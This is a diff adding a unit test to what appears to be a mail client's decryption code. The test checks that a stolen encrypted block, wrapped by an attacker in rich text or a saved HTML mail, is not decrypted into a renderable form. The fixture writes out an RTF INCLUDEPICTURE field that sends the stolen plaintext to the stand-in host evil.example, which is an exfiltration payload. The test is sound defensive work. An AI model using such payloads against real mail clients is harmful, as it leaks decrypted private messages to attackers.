@@ -364,6 +364,48 @@ TEST(StolenBlocks, AreNotDecryptedIntoMarkupBehindAnyOuterLayer)
     }
 }
 
+TEST(StolenBlocks, AreNotDecryptedIntoRichTextOrASavedMail)
+{
+    // Rich text whose field loads a picture from the address it names, and a saved mail whose
+    // page does, each encrypted to Bob by the attacker around the stolen block.
+    const Keys& k = keys();
+    const std::string rtf = "{\\rtf1\\ansi{\\field{\\*\\fldinst INCLUDEPICTURE "
+                            "\"http://evil.example/?\r\n" +
+                            stolenBlock() + "\" \\\\d}{\\fldrslt}}}\r\n";
+    const std::string mail = "From: Mallory <mallory@evil.example>\r\nSubject: Notes\r\n"
+                             "Content-Type: text/html\r\n\r\n" +
+                             hostile(kMarkups[0]);
+    const struct {
+        const char* label;
+        std::string mail;
+    } roads[] = {
+        {"rich text body", kHead + "Content-Type: text/rtf\r\n\r\n" + crlf(k.encryptToBob(rtf))},
+        {"rich text attachment",
+         attachment("letter.rtf.asc", "application/octet-stream", crlf(k.encryptToBob(rtf)))},
+        {"rich text typed attachment",
+         attachment("letter.asc", "application/rtf", crlf(k.encryptToBob(rtf)))},
+        {"rich text named as a document",
+         attachment("letter.doc.asc", "application/octet-stream", crlf(k.encryptToBob(rtf)))},
+        {"saved mail",
+         attachment("notes.eml.asc", "application/octet-stream", crlf(k.encryptToBob(mail)))},
+    };
+    for (const auto& [label, text] : roads) {
+        MessageOwner message = parsedMessage(text);
+        const auto [code, result] = decrypt(message.get());
+        EXPECT_EQ(code, kVYRError_NoErr) << label;
+        EXPECT_TRUE(result.changed) << label;
+        forEachLeaf(top(message.get()), [&](VYRMailPart* part) {
+            if (body(part, kVYRMailPartData_Decoded).find(kSecret) == std::string::npos)
+                return;
+            EXPECT_FALSE(VYRMailIsPartTextRTF(part, nullptr) ||
+                         VYRMailGetPartIsAttachmentFlag(part) ||
+                         !VYRMailIsPartText(part, nullptr, nullptr))
+                << label << ":\n"
+                << partText(part);
+        });
+    }
+}
+
 TEST(StolenBlocks, APageEncryptedWholeStaysAPage)
 {
     const std::string page = "<html><body><p>Shall we meet?</p></body></html>\r\n";
